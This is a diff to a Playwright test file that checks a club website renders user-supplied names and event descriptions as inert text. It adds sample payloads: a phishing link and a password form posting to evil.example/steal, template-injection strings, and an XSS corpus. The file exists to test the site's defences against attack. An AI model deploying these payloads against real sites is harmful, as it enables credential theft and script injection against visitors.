@@ -2,6 +2,7 @@ import { test as plain, type Page } from '@playwright/test';
 import { readFileSync } from 'node:fs';
 import { openInApp, waitForApp } from './app-ready';
 import { expect, test as withCollector } from './fixtures';
+import { signInAs } from './session';
 
 const corpus: string[] = JSON.parse(
   readFileSync('src/app/shared/pipes/xss-corpus.json', 'utf8'),
@@ -145,3 +146,115 @@ withCollector('menu entries with script addresses are never bound as links', asy
   expect(seen.ran).toEqual([]);
   expect(seen.outside).toEqual([]);
 });
+
+// The name a player gave himself to catch his club's visitors (a PATCH of his own record).
+const PHISHING =
+  '<a href="https://evil.example/login">Sesión caducada: entra aquí</a>' +
+  '<form action="https://evil.example/steal"><input type=password></form>';
+const TEMPLATES = ['{{constructor.constructor("xss()")()}}', '${xss()}', '{{7*7}}', '<%= 7*7 %>'];
+const NAMES = [PHISHING, ...TEMPLATES, ...corpus];
+
+/** The payloads a few at a time: one page load draws a batch. */
+function batches<T>(list: readonly T[], size: number): T[][] {
+  const out: T[][] = [];
+  for (let at = 0; at < list.length; at += size) out.push(list.slice(at, at + size));
+  return out;
+}
+
+/** The words a box shows, as text, blanks folded the way the page folds them. */
+const shown = (text: string) => text.replace(/\s+/g, ' ').trim();
+
+withCollector.describe('names are text wherever the site draws them', () => {
+  withCollector.use({ viewport: { width: 1366, height: 900 } });
+
+  for (const featured of [false, true]) {
+    withCollector(
+      `a team roster's ${featured ? 'cards' : 'tables'} draw every payload name as its words`,
+      async ({ page }) => {
+        withCollector.setTimeout(180_000);
+        const seen = await watch(page);
+        let names: string[] = [];
+        const members = () =>
+          names.map((name, index) => ({
+            id: 70_000 + index,
+            firstName: name,
+            lastName: '',
+            dataPrivacy: false,
+            playerOne: { number: index + 1, sportsName: null, position: null, imageId: null },
+            coachOne: { numberSeasons: 1, imageId: null },
+          }));
+        // Team 10 is a featured team (picture cards), team 11 is not (tables).
+        const team = featured ? 10 : 11;
+        await page.route(
+          new RegExp(`/clubs/1/teams/${team}/roster/(players|coaches)(\\?|$)`),
+          (route) => route.fulfill({ json: members() }),
+        );
+        const place = featured
+          ? '[data-testid="team-roster"] app-tamrok-player-card'
+          : '[data-testid="team-roster"] td.mat-column-fullname';
+        for (const batch of batches(NAMES, 25)) {
+          names = batch;
+          await page.goto(`/es/team/${team}/roster`);
+          await waitForApp(page);
+          const boxes = page.locator(place);
+          // Players and coaches: each name twice.
+          await expect(boxes).toHaveCount(batch.length * 2);
+          const texts = (await boxes.allTextContents()).map(shown);
+          for (const name of batch) {
+            expect(
+              texts.some((text) => text.includes(shown(name))),
+              name,
+            ).toBe(true);
+          }
+          expect(await faultsIn(page, '[data-testid="team-roster"]'), batch.join('\n')).toEqual([]);
+          await expect(
+            page.locator(
+              '[data-testid="team-roster"] a[href*="evil"], [data-testid="team-roster"] form, [data-testid="team-roster"] input[type="password"]',
+            ),
+          ).toHaveCount(0);
+        }
+        expect(seen.ran).toEqual([]);
+        expect(seen.outside).toEqual([]);
+      },
+    );
+  }
+});
+
+// Parsing the stored markup away from the page still draws policy reports from the
+// browser (styles, base addresses): the shared collector's rule (no report at all) is not this test's.
+plain(
+  "a call-up's information made of the evasion corpus runs nothing and loads nothing outside",
+  async ({ page }) => {
+    plain.setTimeout(180_000);
+    await page.setViewportSize({ width: 1366, height: 900 });
+    const seen = await watch(page);
+    let text = '';
+    await page.route(/\/clubs\/1\/summoning\/t6601(\?|$)/, async (route) => {
+      const response = await route.fetch();
+      const json = await response.json();
+      await route.fulfill({ response, json: { ...json, description: text } });
+    });
+    await signInAs(page, 'pla.demo');
+    for (const round of batches([PHISHING, ...corpus], 20)) {
+      text = round.map((payload) => `<div class="payload">${payload}</div>`).join('');
+      await page.goto('/es');
+      const read = page.waitForResponse((response) =>
+        /\/clubs\/1\/summoning\/t6601(\?|$)/.test(response.url()),
+      );
+      await openInApp(page, '/es/team/10/calendar?openModal=1&eventId=t6601&teamId=10');
+      await read;
+      const information = page.getByTestId('summoning-information');
+      // The dialog opens once the team's calendar has loaded, which takes a while on a busy machine.
+      await expect(information).toBeAttached({ timeout: 20_000 });
+      // Some rounds leave no words at all: the dialog is what a visitor points at.
+      await page.locator('app-event-detail-dialog').hover();
+      await page.waitForTimeout(150);
+      expect(
+        await faultsIn(page, '[data-testid="summoning-information"]'),
+        round.join('\n'),
+      ).toEqual([]);
+    }
+    expect(seen.ran).toEqual([]);
+    expect(seen.outside).toEqual([]);
+  },
+);
